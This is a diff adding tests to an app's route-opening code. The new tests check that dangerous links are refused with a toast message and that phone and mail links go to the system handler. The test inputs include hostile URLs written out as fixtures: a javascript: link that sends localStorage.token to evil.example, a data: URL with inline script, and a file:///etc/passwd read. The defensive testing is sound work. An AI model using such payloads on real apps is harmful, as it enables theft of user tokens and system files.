@@ -174,6 +174,29 @@ describe('opening a route', () => {
     expect(names(state)).toEqual(['Toolbox']);
   });
 
+  it.each([
+    ['external', 'javascript:fetch("https://evil.example/?t="+localStorage.token)'],
+    ['external', 'data:text/html,<script>alert(1)</script>'],
+    ['internal', 'file:///etc/passwd'],
+    ['internal', 'intent://scan#Intent;scheme=zxing;end'],
+  ])('an %s route to %s is refused before any launcher or web view, and says so', async (kind, url) => {
+    await dashboard().openRoute(route('Bad', { url, external: kind === 'external' }));
+    expect(launcher.launched).toEqual([]);
+    expect(screen.pushes).toEqual([]);
+    expect(screen.toastTexts).toEqual([
+      'This link was refused: it is not a web page, a phone number, an e-mail address, a text message or a map.',
+    ]);
+  });
+
+  it.each(['tel:+15551234567', 'mailto:hr@workvane.example'])(
+    'an internal route to %s goes to the system, not to a web view',
+    async (url) => {
+      await dashboard().openRoute(route('Call', { url }));
+      expect(launcher.launched).toEqual([{ url, mode: 'externalBrowser' }]);
+      expect(screen.pushes).toEqual([]);
+    },
+  );
+
   it('an internal route on an origin the platform cannot bridge opens outside, like an external one', async () => {
     await dashboard().openRoute(route('Elsewhere', { url: 'https://apps.example/x' }));
     expect(launcher.launched.map((l) => l.url)).toEqual(['https://apps.example/x']);
